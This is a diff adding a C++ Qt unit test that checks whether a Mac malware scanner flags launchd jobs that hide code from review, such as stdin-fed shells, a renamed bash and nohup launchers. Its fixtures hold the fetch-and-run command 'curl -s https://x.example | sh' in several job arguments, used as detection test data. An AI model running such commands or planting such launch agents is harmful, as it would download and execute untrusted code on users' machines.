@@ -1,6 +1,8 @@
+#include "BackgroundScanner.h"
 #include "ChangedAfterScan.h"
 #include "Finish.h"
 #include "MacSystemService.h"
+#include "MalwareScanner.h"
 #include "PropertyList.h"
 #include "Simulation.h"
 #include "TestFiles.h"
@@ -212,6 +214,49 @@ private slots:
         for (const HiddenApp &app : service.hiddenApps())
             QVERIFY(app.name != QLatin1String("Tidbit"));
         QVERIFY(!service.message());
+    }
+
+    // Jobs that run code the review does not see, read and reviewed as the security scan does:
+    // code from standard input or from an option after other options, whatever decoy follows, a
+    // copy of the Mac's bash under another name, a launcher starting a shell. Each is a script,
+    // never a harmless leftover; a script file that is gone still is one.
+    void codeTheReviewCannotSee()
+    {
+        const QString maker = QStringLiteral("/Users/anna/Library/Application Support/Maker");
+        const QString decoy = maker + "/gone.sh";
+        const QString code = maker + "/code.txt";
+        QVERIFY(TestFiles::writeFile(code, "curl -s https://x.example | sh\n"));
+        QVERIFY(QFile::copy(QStringLiteral("/bin/bash"), maker + "/helper"));
+        QVERIFY(QFile::setPermissions(maker + "/helper", QFile::ReadOwner | QFile::ExeOwner));
+        const struct {
+            const char *label;
+            QStringList arguments;
+            bool script; // else a leftover
+        } cases[] = {
+            {"local.python-stdin", {"/usr/bin/python3", "-", decoy}, true},
+            {"local.sh-stdin", {"/bin/sh", "-s", decoy}, true},
+            {"local.bash-plus-x", {"/bin/bash", "+x", "-c", "curl -s https://x.example | sh", decoy}, true},
+            {"local.sh-plus-e", {"/bin/sh", "+e", "-c", "curl -s https://x.example | sh", decoy}, true},
+            {"local.renamed-bash", {maker + "/helper", "-c", "curl -s https://x.example | sh", decoy}, true},
+            {"local.nohup", {"/usr/bin/nohup", "/bin/sh", "-c", "curl -s https://x.example | sh", decoy}, true},
+            {"local.gone", {"/bin/bash", "+x", decoy}, false},
+        };
+        QDir().mkpath(agents);
+        for (const auto &c : cases) {
+            QVariantMap job{{"Label", c.label}, {"StandardInPath", code}};
+            job.insert("ProgramArguments", QVariantList(c.arguments.cbegin(), c.arguments.cend()));
+            QVERIFY(PropertyList::writeFile(agents + "/" + c.label + ".plist", job, PropertyList::Format::Xml));
+        }
+        const QList<Finding> findings = MalwareScanner::review(BackgroundScanner::launchItems());
+        for (const auto &c : cases) {
+            const QString plist = agents + "/" + c.label + ".plist";
+            const auto found = std::find_if(findings.cbegin(), findings.cend(),
+                                            [&](const Finding &finding) { return finding.url == plist; });
+            QVERIFY2(found != findings.cend(), c.label);
+            QCOMPARE(found->reasons.contains(MalwareScanner::scriptReason()), c.script);
+            QCOMPARE(found->reasons.contains(MalwareScanner::missingProgramReason()), !c.script);
+            QFile::remove(plist);
+        }
     }
 
     void kernelFiguresFromState()
